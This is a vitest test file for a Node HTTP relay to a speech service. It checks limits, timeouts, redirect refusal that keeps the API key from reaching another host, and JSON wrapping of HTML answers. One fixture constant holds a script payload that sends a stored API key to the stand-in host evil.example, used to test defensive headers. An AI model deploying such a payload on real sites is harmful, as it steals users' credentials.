import { createServer, request as httpRequest, type IncomingMessage, type Server, type ServerResponse } from 'node:http';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { startServer, type RunningServer } from './app-server';
import type { ClientError } from './client-error';
import { sendError } from './http-io';
import { UpstreamRelay, upstreamEndpoint, type UpstreamLimits } from './upstream';

const KEY = 'the-users-service-key';
const HOSTILE_PAGE = '<!doctype html><script>fetch("http://evil.example/?k=" + localStorage.mimo_api_key)</script>';

/** A server on a free loopback port; resolves with it and its address. */
async function listen(handler: (req: IncomingMessage, res: ServerResponse) => void): Promise<[Server, string]> {
  const http = createServer(handler);
  await new Promise<void>((resolve) => http.listen(0, '127.0.0.1', resolve));
  return [http, `http://127.0.0.1:${(http.address() as { port: number }).port}`];
}

async function stop(http: Server): Promise<void> {
  http.closeAllConnections();
  await new Promise((resolve) => http.close(resolve));
}

interface Answer {
  status: number;
  headers: IncomingMessage['headers'];
  body: string;
}

/**
 * A JSON post to `url` whose body is written by `write` (the whole of `body` at once by default),
 * read to its end, or undefined when the server cuts the connection first.
 */
function post(url: string, body = '{}', write?: (req: ReturnType<typeof httpRequest>) => void): Promise<Answer | undefined> {
  return new Promise((resolve) => {
    const req = httpRequest(url, { method: 'POST', headers: { 'api-key': KEY, 'Content-Type': 'application/json' }, agent: false }, (res) => {
      let text = '';
      res.setEncoding('utf8');
      res.on('data', (chunk: string) => (text += chunk));
      res.on('end', () => resolve({ status: res.statusCode ?? 0, headers: res.headers, body: text }));
      res.on('error', () => resolve(undefined));
    });
    req.on('error', () => resolve(undefined));
    if (write) write(req);
    else req.end(body);
  });
}

describe('the relay to the speech service', () => {
  let service: Server;
  let serviceUrl: string;
  let elsewhere: Server;
  let elsewhereUrl: string;
  /** The key each request that reached the other host carried. */
  const keysElsewhere: (string | undefined)[] = [];
  /** Called when the service has received the first bytes of a /trickle body. */
  let trickleStarted: () => void = () => undefined;
  /** Requests to /hang the service has received, and who hears of each. */
  let hanging = 0;
  let onHang: () => void = () => undefined;

  beforeAll(async () => {
    [elsewhere, elsewhereUrl] = await listen((req, res) => {
      keysElsewhere.push(req.headers['api-key'] as string | undefined);
      res.writeHead(200, { 'Content-Type': 'application/json' }).end('{"choices":[]}');
    });
    // The fake service answers as the path says.
    [service, serviceUrl] = await listen((req, res) => {
      const path = req.url?.replace('/v1/chat/completions', '');
      if (path === '/hang') {
        hanging++;
        onHang();
        return;
      }
      if (path === '/trickle') {
        req.once('data', () => trickleStarted());
        req.resume().on('end', () => res.writeHead(200, { 'Content-Type': 'application/json' }).end('{"ok":true}'));
        return;
      }
      if (path === '/redirect') {
        res.writeHead(302, { Location: `${elsewhereUrl}/v1/chat/completions` }).end();
        return;
      }
      if (path === '/html') {
        res.writeHead(502, { 'Content-Type': 'text/html' }).end(HOSTILE_PAGE);
        return;
      }
      const chunked = path === '/big-chunked';
      const body = path === '/small' ? '{"ok":true}' : 'x'.repeat(2000);
      res.writeHead(200, { 'Content-Type': 'application/json', 'Retry-After': '7', ...(chunked ? {} : { 'Content-Length': body.length }) });
      res.end(body);
    });
  });

  afterAll(async () => {
    await stop(service);
    await stop(elsewhere);
  });

  describe('with small limits', () => {
    let front: Server;
    let frontUrl: string;
    const limits: UpstreamLimits = { timeoutMs: 300, maxAnswerBytes: 1000, maxStreams: 2, body: { maxBytes: 1000, deadlineMs: 300 } };
    // One relay per path, each with the limits above, so the streams at once are counted per path.
    const relays = new Map<string, UpstreamRelay>();

    beforeAll(async () => {
      [front, frontUrl] = await listen((req, res) => {
        const path = req.url ?? '';
        if (!relays.has(path)) relays.set(path, new UpstreamRelay(upstreamEndpoint(`${serviceUrl}${path}`), limits));
        (relays.get(path) as UpstreamRelay).forward(req, res).catch((error: ClientError) => sendError(res, error.status, error.message, error.headers));
      });
    });

    afterAll(() => stop(front));

    it.each([
      ['/small', 200, '{"ok":true}'],
      ['/hang', 504, 'the speech service did not answer within 0.3 s'],
      ['/big', 502, 'the speech service answered with more than 1000 bytes'],
    ])('answers a forward to %s with %i', async (path, status, text) => {
      const answer = await post(`${frontUrl}${path}`);
      expect(answer?.status).toBe(status);
      expect(answer?.body).toContain(text);
    });

    it('passes the service answer on with its Retry-After, and cuts one that outgrows the limit on its way', async () => {
      expect((await post(`${frontUrl}/small`))?.headers['retry-after']).toBe('7');
      // Its headers went out before it outgrew the limit: the connection is cut, never a whole answer.
      expect(await post(`${frontUrl}/big-chunked`)).toBeUndefined();
    });

    it('streams the request body through, and refuses one past the size or the deadline', async () => {
      const started = new Promise<void>((resolve) => (trickleStarted = resolve));
      const trickled = post(`${frontUrl}/trickle`, '', (req) => {
        req.write('{"a":');
        // The rest goes only once the service has the start: a relay that held the body whole would never pass it on.
        void started.then(() => req.end('1}'));
      });
      expect(await trickled).toMatchObject({ status: 200, body: '{"ok":true}' });
      expect(await post(`${frontUrl}/trickle`, 'x'.repeat(2000))).toMatchObject({ status: 413 });
      const late = await post(`${frontUrl}/trickle`, '', (req) => req.write('{'));
      expect(late).toMatchObject({ status: 408, body: '{"error":{"message":"the request body did not arrive within 0.3 s"}}' });
    });

    it('answers 503 with Retry-After past the streams at once', async () => {
      hanging = 0;
      const bothArrived = new Promise<void>((resolve) => (onHang = () => void (hanging === 2 && resolve())));
      const held = [post(`${frontUrl}/hang`), post(`${frontUrl}/hang`)];
      await bothArrived;
      const refused = await post(`${frontUrl}/hang`);
      expect(refused).toMatchObject({ status: 503, headers: { 'retry-after': '1' } });
      await Promise.all(held);
    });
  });

  describe('in upstream mode', () => {
    let front: RunningServer;

    beforeAll(async () => {
      front = await startServer({ apiKey: 'engine-key', port: 0, upstream: serviceUrl + '/html' });
    });
    afterAll(() => front.close());

    it('turns a text/html answer into a JSON error with the status and the start of the text, under nosniff and the CSP', async () => {
      const answer = await post(`${front.url}/v1/chat/completions`);
      expect(answer?.status).toBe(502);
      expect(answer?.headers).toMatchObject({ 'content-type': 'application/json; charset=utf-8', 'x-content-type-options': 'nosniff' });
      expect(answer?.headers['content-security-policy']).toContain("script-src 'self'");
      expect(JSON.parse(answer?.body ?? '')).toEqual({ error: { message: `the speech service answered with text/html, not JSON: ${HOSTILE_PAGE}` } });
    });

    it('follows no redirect, so the key reaches no other host', async () => {
      const redirecting = await startServer({ apiKey: 'engine-key', port: 0, upstream: serviceUrl + '/redirect' });
      try {
        const answer = await post(`${redirecting.url}/v1/chat/completions`);
        expect(answer?.status).toBe(502);
        expect(JSON.parse(answer?.body ?? '')).toEqual({
          error: { message: `the speech service answered 302, a redirect to ${elsewhereUrl}/v1/chat/completions, which is not followed` },
        });
        expect(keysElsewhere).toEqual([]);
      } finally {
        await redirecting.close();
      }
    });
  });

  it.each(['https://user:secret@api.example.com', 'https://api.example.com/?region=cn', 'https://api.example.com/#v1', 'ftp://api.example.com', 'api.example.com'])(
    'refuses to start with the upstream address %s',
    async (address) => {
      await expect(startServer({ apiKey: 'k', port: 0, upstream: address })).rejects.toThrow(/upstream address/);
    },
  );

  it('builds the endpoint under the path of the upstream address', () => {
    expect(upstreamEndpoint('https://api.example.com/tts/')).toBe('https://api.example.com/tts/v1/chat/completions');
  });
});
